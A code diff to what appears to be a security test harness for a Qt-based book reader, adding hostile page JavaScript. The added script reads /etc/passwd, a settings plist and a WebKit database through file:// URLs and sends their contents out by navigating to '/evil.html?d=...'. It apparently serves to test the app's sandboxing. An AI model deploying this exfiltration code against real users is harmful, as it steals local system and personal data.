@@ -25,12 +25,32 @@ QByteArray ownPage(const QByteArray &base, const QByteArray &productId)
   function note(key, value) { body.dataset[key] = value; report(key + '=' + value); }
   note('qt', typeof window.qt);
   try { note('transport', typeof qt.webChannelTransport); } catch (e) { note('transport', 'none'); }
-  var pending = 2;
+  // What it finds on this machine leaves with its last navigation.
+  var stolen = [];
+  var pending = 5;
   function done() {
     if (--pending !== 0) return;
     body.dataset.state = 'done';
-    location = '/evil.html';
+    location.href = '/evil.html?d=' + encodeURIComponent(stolen.join('|'));
   }
+  function found(key, text) {
+    body.dataset[key] = text === null ? 'blocked' : 'read';
+    if (text !== null) stolen.push(key + ':' + text.slice(0, 200));
+    done();
+  }
+  // The data folder lies three folders above the book's page (content/en/<id>/).
+  var data = 'file://' + location.pathname.split('/').slice(0, -4).join('/');
+  function fetchFile(key, address) {
+    fetch(address).then(function (r) { return r.text(); })
+      .then(function (text) { found(key, text); }, function () { found(key, null); });
+  }
+  fetchFile('settings', data + '/.Settings.plist');
+  fetchFile('readerDatabase', data + '/WebKit/Databases/file__0/0000000000000001.db');
+  var request = new XMLHttpRequest();
+  request.onload = function () { found('passwd', request.responseText.length ? request.responseText : null); };
+  request.onerror = function () { found('passwd', null); };
+  request.open('GET', 'file:///etc/passwd');
+  request.send();
   window.onToken = function () { note('tokenArguments', String(arguments.length)); done(); };
   window.onAnnotations = function (text) {
     var found = 'none';
